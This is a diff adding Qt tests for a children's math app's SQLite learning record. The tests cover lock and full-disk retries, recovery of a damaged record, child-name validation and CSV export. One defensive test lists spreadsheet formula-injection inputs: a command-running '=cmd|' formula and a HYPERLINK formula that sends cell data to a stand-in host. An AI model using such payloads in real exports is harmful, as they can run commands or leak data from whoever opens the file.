@@ -15,6 +15,7 @@
 
 #include <QDir>
 #include <QFile>
+#include <QScopeGuard>
 #include <QMutex>
 #include <QProcess>
 #include <QScopeGuard>
@@ -32,6 +33,7 @@
 #include <chrono>
 #include <csignal>
 #include <future>
+#include <optional>
 #include <thread>
 #include <sys/resource.h>
 #include <sys/stat.h>
@@ -113,6 +115,29 @@ QStringList serverAnswerRows(const QString &uri)
 bool yesterdayIsToday(const QDateTime &now)
 {
     return now.toLocalTime().time() < QTime(0, 1);
+}
+
+// The answers in the file, read on a connection of its own that makes
+// nothing; 0 while there is no record.
+int answersIn(const QString &path)
+{
+    if (!QFileInfo::exists(path))
+        return 0;
+    const QString name = QStringLiteral("count");
+    int answers = -1;
+    {
+        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
+        db.setDatabaseName(path);
+        db.setConnectOptions(QStringLiteral("QSQLITE_OPEN_READONLY"));
+        if (db.open()) {
+            QSqlQuery query(db);
+            if (query.exec(QStringLiteral("SELECT COUNT(*) FROM answers")) && query.next())
+                answers = query.value(0).toInt();
+        }
+        db.close();
+    }
+    QSqlDatabase::removeDatabase(name);
+    return answers;
 }
 
 qint64 count(QSqlDatabase &db, const QString &table)
@@ -1112,6 +1137,235 @@ private slots:
         QCOMPARE(answerRows(path).size(), 201);
     }
 
+    // A record out of reach when the board opens it (another program's
+    // lock past the busy timeout, a full disk) costs the run nothing: the
+    // answers wait in memory, the opening is tried again as a write would
+    // be, and at the close once more.
+    void recordOutOfReachAtTheStart_data()
+    {
+        QTest::addColumn<QString>("block");
+        QTest::addColumn<bool>("untilTheClose"); // no try between the release and the close
+        QTest::newRow("locked (write-ahead log), free again during the run") << "wal" << false;
+        QTest::newRow("locked (rollback journal), free again during the run") << "rollback" << false;
+        QTest::newRow("locked until the close") << "wal" << true;
+        QTest::newRow("full disk, room again during the run") << "full" << false;
+    }
+    void recordOutOfReachAtTheStart()
+    {
+        QFETCH(QString, block);
+        QFETCH(bool, untilTheClose);
+        const QString path = freshPath();
+        std::unique_ptr<RecordDatabase> holder;
+        std::optional<QSqlQuery> lock;
+        struct rlimit old;
+        QCOMPARE(::getrlimit(RLIMIT_FSIZE, &old), 0);
+        const auto previous = std::signal(SIGXFSZ, SIG_IGN);
+        if (block == QLatin1String("full")) {
+            struct rlimit none = old;
+            none.rlim_cur = 0;
+            QCOMPARE(::setrlimit(RLIMIT_FSIZE, &none), 0);
+        } else {
+            RecordDatabase::OpenOptions options;
+            options.journal = block == QLatin1String("rollback") ? JournalMode::Rollback : JournalMode::WriteAhead;
+            Result<std::unique_ptr<RecordDatabase>> db = RecordDatabase::open(path, options);
+            QVERIFY(db.ok());
+            holder = std::move(*db);
+            lock.emplace(holder->connection());
+            QVERIFY(lock->exec(QStringLiteral("BEGIN EXCLUSIVE")));
+        }
+        const auto release = [&] {
+            if (lock) {
+                lock->exec(QStringLiteral("COMMIT"));
+                lock.reset();
+                holder.reset();
+            }
+            ::setrlimit(RLIMIT_FSIZE, &old);
+            std::signal(SIGXFSZ, previous);
+        };
+        auto cleanup = qScopeGuard(release);
+
+        RecordSession session = sessionAt(path);
+        session.openDelayMs = 0;
+        session.busyTimeoutMs = 50;
+        session.retryDelayMs = untilTheClose ? 600000 : 50;
+        {
+            LearningRecord record(session);
+            for (int i = 0; i < 3; ++i)
+                record.addAnswer(answer(Operation::Add, i, 1, QString::number(i + 1), Verdict::Correct, i));
+            QString warned;
+            QTRY_VERIFY_WITH_TIMEOUT((warned += takeWarnings().join(u'\n')).contains(QLatin1String("tried again")),
+                                     5000);
+            QTest::qWait(200); // a few more tries, and no answer lost by them
+            release();
+            if (!untilTheClose)
+                QTRY_COMPARE_WITH_TIMEOUT(answersIn(path), 3, 5000);
+            for (int i = 3; i < 6; ++i)
+                record.addAnswer(answer(Operation::Add, i, 1, QString::number(i + 1), Verdict::Correct, i));
+        }
+        QCOMPARE(answerRows(path).size(), 6);
+        Result<std::unique_ptr<RecordDatabase>> db = RecordDatabase::open(path);
+        QVERIFY(db.ok());
+        QCOMPARE(count((*db)->connection(), QStringLiteral("sessions")), 1); // the tries started no second one
+        QCOMPARE(count((*db)->connection(), QStringLiteral("sessions WHERE ended IS NOT NULL")), 1);
+    }
+
+    // The run that finds its record damaged: the file goes aside, what can
+    // still be read of it comes into the fresh record, and the run's own
+    // answers go to its child, found by number or, when the children could
+    // not be read, made again by name.
+    void damagedRecordComesBack_data()
+    {
+        QTest::addColumn<QString>("damaged"); // the table one of whose pages is overwritten
+        QTest::newRow("a page of answers") << "answers";
+        QTest::newRow("a page of sessions") << "sessions";
+        QTest::newRow("the children's page") << "children";
+    }
+    void damagedRecordComesBack()
+    {
+        QFETCH(QString, damaged);
+        const QString path = freshPath();
+        const QString folder = QFileInfo(path).absolutePath();
+        constexpr int given = 3000;
+        qint64 mia = 0;
+        qint64 lost = 0; // the answers on the damaged page
+        {
+            Result<std::unique_ptr<RecordDatabase>> opened = RecordDatabase::open(path);
+            QVERIFY(opened.ok());
+            RecordDatabase &db = **opened;
+            QVERIFY(db.addChild(QStringLiteral("Leo")).ok());
+            mia = db.addChild(QStringLiteral("Mia"))->id;
+            QList<JudgedAnswer> answers;
+            for (int i = 0; i < given; ++i)
+                answers << answer(Operation::Multiply, i % 10, 7, QString::number(i % 10 * 7), Verdict::Correct, 900);
+            // Sessions enough to fill several pages: one in ten has the answers.
+            for (int i = 0; i < 300; ++i) {
+                const qint64 session = db.startSession(mia, at("2026-03-01T08:00:00.000Z"), QString(200, u'o')).value();
+                if (i % 10 == 9)
+                    QVERIFY(db.addAnswers(session, mia, answers.mid(i / 10 * 100, 100)).ok());
+                QVERIFY(db.endSession(session, at("2026-03-01T09:00:00.000Z")).ok());
+            }
+        }
+        // The page: one in the middle of the table, as dbstat places it.
+        qint64 page = 0;
+        int pageSize = 0;
+        {
+            const QString name = QStringLiteral("damage");
+            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
+            db.setDatabaseName(path);
+            QVERIFY(db.open());
+            QSqlQuery query(db);
+            QVERIFY(query.exec(QStringLiteral("PRAGMA page_size")) && query.next());
+            pageSize = query.value(0).toInt();
+            QVERIFY(query.exec(QStringLiteral("SELECT pageno, ncell FROM dbstat WHERE name = '%1'"
+                                              " AND pagetype = 'leaf' ORDER BY pageno")
+                                   .arg(damaged)));
+            QList<std::pair<qint64, qint64>> leaves;
+            while (query.next())
+                leaves.append({query.value(0).toLongLong(), query.value(1).toLongLong()});
+            QVERIFY(!leaves.isEmpty());
+            page = leaves.at(leaves.size() / 2).first;
+            // Answers are lost with their page, or with the session or
+            // children's page they need.
+            if (damaged == QLatin1String("answers")) {
+                lost = leaves.at(leaves.size() / 2).second;
+            } else if (damaged == QLatin1String("children")) {
+                lost = given;
+            }
+            query.finish();
+            db.close();
+        }
+        QSqlDatabase::removeDatabase(QStringLiteral("damage"));
+        QVERIFY(!QFileInfo::exists(path + QStringLiteral("-wal")));
+        {
+            QFile file(path);
+            QVERIFY(file.open(QIODevice::ReadWrite) && file.seek((page - 1) * pageSize));
+            QCOMPARE(file.write(QByteArray(pageSize, '\x5a')), qint64(pageSize));
+        }
+
+        RecordSession session = sessionAt(path);
+        session.childId = mia;
+        session.childName = QStringLiteral("Mia");
+        {
+            LearningRecord record(session);
+            for (int i = 0; i < 3; ++i)
+                record.addAnswer(answer(Operation::Add, i, 2, QString::number(i + 2), Verdict::Correct, 1));
+        }
+        const QString warnings = takeWarnings().join(u'\n');
+        QCOMPARE(QDir(folder).entryList({QStringLiteral("record-damaged-2*Z.sqlite")}, QDir::Files).size(), 1);
+        Result<std::unique_ptr<RecordDatabase>> opened = RecordDatabase::open(path);
+        QVERIFY(opened.ok());
+        RecordDatabase &db = **opened;
+        const qint64 back = count(db.connection(), QStringLiteral("answers")) - 3;
+        QVERIFY2(warnings.contains(QStringLiteral("%1 answers").arg(back)), qPrintable(warnings));
+        if (damaged == QLatin1String("sessions")) {
+            // The sessions on the page are lost, their answers are not.
+            QCOMPARE(back, qint64(given));
+        } else {
+            QCOMPARE(back, given - lost);
+        }
+        Result<RecordChild> child = db.child(QStringLiteral("Mia"));
+        QVERIFY(child.ok());
+        if (damaged != QLatin1String("children"))
+            QCOMPARE(child->id, mia); // the options file child-ID.conf still belongs to her
+        QSqlQuery query(db.connection());
+        QVERIFY(
+            query.exec(
+                QStringLiteral("SELECT COUNT(*) FROM answers WHERE child = %1 AND operation = 'add'").arg(child->id))
+            && query.next());
+        QCOMPARE(query.value(0).toInt(), 3);
+        // The summaries follow the answers that came back, and every session has an end.
+        QVERIFY(query.exec(QStringLiteral("SELECT SUM(answers) FROM day_summary")) && query.next());
+        QCOMPARE(query.value(0).toLongLong(), back + 3);
+        QCOMPARE(count(db.connection(), QStringLiteral("sessions WHERE ended IS NULL")), 0);
+        QCOMPARE(count(db.connection(), QStringLiteral("answers a WHERE NOT EXISTS"
+                                                       " (SELECT 1 FROM sessions s WHERE s.id = a.session)")),
+                 0);
+    }
+
+    // A board killed mid-run never ends its session; the next one to start
+    // ends it at its last answer (or its start). A board still running gets
+    // its session back with its next answer, and in the outbox if it was.
+    void sessionsLeftOpenAreClosed()
+    {
+        const QString path = freshPath();
+        Result<std::unique_ptr<RecordDatabase>> opened = RecordDatabase::open(path);
+        QVERIFY(opened.ok());
+        RecordDatabase &db = **opened;
+        const qint64 child = db.firstChild(QStringLiteral("Child"))->id;
+        const qint64 killed = db.startSession(child, at("2026-03-01T08:00:00.000Z"), QString(), true).value();
+        QVERIFY(
+            db.addAnswers(
+                  killed, child,
+                  {answer(Operation::Add, 1, 1, QStringLiteral("2"), Verdict::Correct, 1, "2026-03-01T08:01:00.000Z"),
+                   answer(Operation::Add, 1, 2, QStringLiteral("3"), Verdict::Correct, 1, "2026-03-01T08:02:30.500Z")})
+                .ok());
+        const qint64 silent = db.startSession(child, at("2026-03-01T09:00:00.000Z"), QString()).value();
+        const qint64 ended = db.startSession(child, at("2026-03-01T07:00:00.000Z"), QString()).value();
+        QVERIFY(db.endSession(ended, at("2026-03-01T07:30:00.000Z")).ok());
+
+        RecordWriter writer(sessionAt(path));
+        QVERIFY(writer.open().ok());
+        const auto endOf = [&](qint64 session) {
+            QSqlQuery query(db.connection());
+            query.exec(QStringLiteral("SELECT ended, outbox FROM sessions WHERE id = %1").arg(session));
+            return query.next() ? QStringLiteral("%1 %2").arg(query.value(0).toString(), query.value(1).toString())
+                                : QStringLiteral("none");
+        };
+        QCOMPARE(endOf(killed), QStringLiteral("2026-03-01T08:02:30.500Z 1"));
+        QCOMPARE(endOf(silent), QStringLiteral("2026-03-01T09:00:00.000Z 0"));
+        QCOMPARE(endOf(ended), QStringLiteral("2026-03-01T07:30:00.000Z 0"));
+        QCOMPARE(endOf(writer.sessionId()), QStringLiteral(" 0"));
+
+        // The "killed" board was alive: the sender saw the end and took the
+        // session out of the outbox; its next answers bring both back.
+        QSqlQuery sent(db.connection());
+        QVERIFY(sent.exec(QStringLiteral("UPDATE sessions SET outbox = 0 WHERE id = %1").arg(killed)));
+        QVERIFY(
+            db.addAnswers(killed, child, {answer(Operation::Add, 2, 2, QStringLiteral("4"), Verdict::Correct, 1)}, true)
+                .ok());
+        QCOMPARE(endOf(killed), QStringLiteral(" 1"));
+    }
+
     // Two boards on one account: while one holds the record, the other's
     // answers wait (busy_timeout, then the next try) and none is lost.
     void lockedRecordWaitsItsTurn()
@@ -1309,6 +1563,146 @@ private slots:
         QCOMPARE(db.children()->size(), 1);
     }
 
+    // What a child may be called: one line, at most 64 characters, and not
+    // the name of another child in other capitals or other code points.
+    void childNames_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<int>("code"); // -1: accepted
+        QTest::addColumn<QString>("kept");
+        const int ok = -1;
+        QTest::newRow("trimmed") << " Ann\t" << ok << "Ann";
+        QTest::newRow("composed") << QStringLiteral("Le\u0301o") << ok << QStringLiteral("L\u00e9o");
+        QTest::newRow("64 characters") << QString(64, u'x') << ok << QString(64, u'x');
+        QTest::newRow("64 characters beyond the BMP")
+            << QString::fromUcs4(std::u32string(64, U'\U0001F98A').c_str()) << ok
+            << QString::fromUcs4(std::u32string(64, U'\U0001F98A').c_str());
+        QTest::newRow("65 characters") << QString(65, u'x') << int(ErrorCode::TooLarge) << "";
+        QTest::newRow("empty") << "  " << int(ErrorCode::OutOfRange) << "";
+        QTest::newRow("a line break") << "Ann\nBen" << int(ErrorCode::NotText) << "";
+        QTest::newRow("a tab inside") << "Ann\tBen" << int(ErrorCode::NotText) << "";
+        QTest::newRow("a line separator") << QStringLiteral("Ann\u2028Ben") << int(ErrorCode::NotText) << "";
+        QTest::newRow("an escape") << "Ann\x1b[31m" << int(ErrorCode::NotText) << "";
+        QTest::newRow("taken: other capitals") << QStringLiteral("Z\u00d6E") << int(ErrorCode::Exists) << "";
+        QTest::newRow("taken: decomposed") << QStringLiteral("Zo\u0308e") << int(ErrorCode::Exists) << "";
+        QTest::newRow("taken: full-width") << QStringLiteral("\uff3a\u00f6\uff45") << int(ErrorCode::Exists) << "";
+        QTest::newRow("not taken: without the accent") << "Zoe" << ok << "Zoe";
+    }
+    void childNames()
+    {
+        QFETCH(QString, name);
+        QFETCH(int, code);
+        QFETCH(QString, kept);
+        const int ok = -1;
+        Result<std::unique_ptr<RecordDatabase>> opened = RecordDatabase::open(freshPath());
+        QVERIFY(opened.ok());
+        RecordDatabase &db = **opened;
+        const qint64 zoe = db.addChild(QStringLiteral("Z\u00f6e")).value().id;
+        const qint64 other = db.addChild(QStringLiteral("Other")).value().id;
+        const Result<RecordChild> added = db.addChild(name);
+        const Result<void> renamed = db.renameChild(other, name);
+        if (code == ok) {
+            QVERIFY2(added.ok(), added.ok() ? "" : qPrintable(added.message()));
+            QCOMPARE(added->name, kept);
+            QCOMPARE(db.child(kept)->id, added->id);
+            QCOMPARE(renamed.code(), ErrorCode::Exists); // the one just added has it
+        } else {
+            QCOMPARE(added.code(), ErrorCode(code));
+            QCOMPARE(renamed.code(), ErrorCode(code));
+        }
+        if (code == int(ErrorCode::Exists))
+            QCOMPARE(db.child(name)->id, zoe); // found under the name it was given
+        // A child may change the capitals of their own name.
+        QVERIFY(db.renameChild(zoe, QStringLiteral("Z\u00d6E")).ok());
+    }
+
+    // The board makes a child by itself only when it starts with none; the
+    // parents' first child (the tool, the Children page) then takes that
+    // child's place while it has no answers, instead of coming second.
+    void automaticChildMakesWayForTheParents_data()
+    {
+        QTest::addColumn<QStringList>("before"); // "*" after a name: with an answer
+        QTest::addColumn<QString>("added");
+        QTest::addColumn<QStringList>("after");
+        QTest::newRow("the board's child, no answers") << QStringList {"Child"} << "Mia" << QStringList {"Mia"};
+        QTest::newRow("in other capitals") << QStringList {"child"} << "Mia" << QStringList {"Mia"};
+        QTest::newRow("the board's child has answered")
+            << QStringList {"Child*"} << "Mia" << QStringList {"Child", "Mia"};
+        QTest::newRow("a child the parents named") << QStringList {"Leo"} << "Mia" << QStringList {"Leo", "Mia"};
+        QTest::newRow("two children") << QStringList {"Child", "Leo"} << "Mia" << QStringList {"Child", "Leo", "Mia"};
+        QTest::newRow("none") << QStringList {} << "Mia" << QStringList {"Mia"};
+    }
+    void automaticChildMakesWayForTheParents()
+    {
+        QFETCH(QStringList, before);
+        QFETCH(QString, added);
+        QFETCH(QStringList, after);
+        const QString home = QFileInfo(freshPath()).absolutePath();
+        const QString path = home + QStringLiteral("/chalkpad/record.sqlite");
+        qint64 first = 0;
+        {
+            Result<std::unique_ptr<RecordDatabase>> opened = RecordDatabase::open(path);
+            QVERIFY(opened.ok());
+            for (QString name : before) {
+                const bool answered = name.endsWith(u'*');
+                name.remove(u'*');
+                const qint64 child = (*opened)->addChild(name)->id;
+                first = first ? first : child;
+                if (answered) {
+                    const qint64 session
+                        = (*opened)->startSession(child, at("2026-03-01T08:00:00.000Z"), QString()).value();
+                    QVERIFY((*opened)
+                                ->addAnswers(session, child, {answer(Operation::Add, 1, 1, "2", Verdict::Correct, 1)})
+                                .ok());
+                }
+            }
+        }
+        // As the parents do it: chalkpad-records --add-child.
+        QProcess tool;
+        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+        environment.insert(QStringLiteral("XDG_DATA_HOME"), home);
+        environment.insert(QStringLiteral("LANGUAGE"), QStringLiteral("en"));
+        tool.setProcessEnvironment(environment);
+        tool.start(QStringLiteral(CHALKPAD_RECORDS_TOOL), {QStringLiteral("--add-child"), added});
+        QVERIFY(tool.waitForFinished(20000));
+        QCOMPARE(tool.exitCode(), 0);
+        Result<QList<RecordChild>> children = readRecordChildren(path);
+        QVERIFY(children.ok());
+        QStringList names;
+        for (const RecordChild &child : *children)
+            names << child.name;
+        QCOMPARE(names, after);
+        if (after.size() == before.size() && first != 0)
+            QCOMPARE(children->first().id, first); // the same child: their options file stays theirs
+    }
+
+    // Cells a spreadsheet would run as formulas get a ' in front; numbers,
+    // negative ones too, stay numbers.
+    void csvFormulas_data()
+    {
+        QTest::addColumn<QString>("field");
+        QTest::addColumn<QByteArray>("cell");
+        QTest::newRow("a command") << "=cmd|' /C calc'!A0" << QByteArray("'=cmd|' /C calc'!A0");
+        QTest::newRow("a link, quoted for its comma")
+            << "=HYPERLINK(\"http://example.invalid/?\"&A1,\"click\")"
+            << QByteArray("\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"click\"\")\"");
+        QTest::newRow("plus") << "+1+1" << QByteArray("'+1+1");
+        QTest::newRow("minus, a sum") << "-1+2" << QByteArray("'-1+2");
+        QTest::newRow("at") << "@SUM(A1)" << QByteArray("'@SUM(A1)");
+        QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1");
+        QTest::newRow("carriage return") << "\r=1" << QByteArray("\"'\r=1\"");
+        QTest::newRow("a negative number") << "-3" << QByteArray("-3");
+        QTest::newRow("a number with its sign") << "+7" << QByteArray("+7");
+        QTest::newRow("a name") << "Ann" << QByteArray("Ann");
+        QTest::newRow("empty") << "" << QByteArray("");
+    }
+    void csvFormulas()
+    {
+        QFETCH(QString, field);
+        QFETCH(QByteArray, cell);
+        QCOMPARE(csvRecord({field, QStringLiteral("-8")}), cell + ",-8\r\n");
+    }
+
     // A known record, byte for byte: header, CRLF, quotes only where needed,
     // UTF-8, the child's own answers only, oldest first.
     void csvExport()
@@ -1355,14 +1749,22 @@ private slots:
         QTest::addColumn<int>("status");
         QTest::addColumn<QString>("out"); // standard output, whole
         QTest::addColumn<QString>("error"); // a part of the one line on standard error
-        QTest::newRow("list: the first child is made") << QStringList {} << 0 << "Child\n"
-                                                       << "";
+        QTest::newRow("list: no child is made by the list") << QStringList {} << 0 << ""
+                                                            << "";
         QTest::newRow("add") << QStringList {QStringLiteral("--add-child"), QStringLiteral("Ben")} << 0 << ""
                              << "";
-        QTest::newRow("list two") << QStringList {} << 0 << "Child\nBen\n"
-                                  << "";
         QTest::newRow("add again") << QStringList {QStringLiteral("--add-child"), QStringLiteral("Ben")} << 2 << ""
                                    << "Ben";
+        QTest::newRow("add again, in capitals")
+            << QStringList {QStringLiteral("--add-child"), QStringLiteral("BEN")} << 2 << ""
+            << "Ben";
+        QTest::newRow("add a name of two lines")
+            << QStringList {QStringLiteral("--add-child"), QStringLiteral("Cy\nDi")} << 2 << ""
+            << "control";
+        QTest::newRow("add a second") << QStringList {QStringLiteral("--add-child"), QStringLiteral(" Cy ")} << 0 << ""
+                                      << "";
+        QTest::newRow("list two") << QStringList {} << 0 << "Ben\nCy\n"
+                                  << "";
         QTest::newRow("csv of one of two, unnamed")
             << QStringList {QStringLiteral("--csv"), QStringLiteral("-")} << 2 << ""
             << "--child";
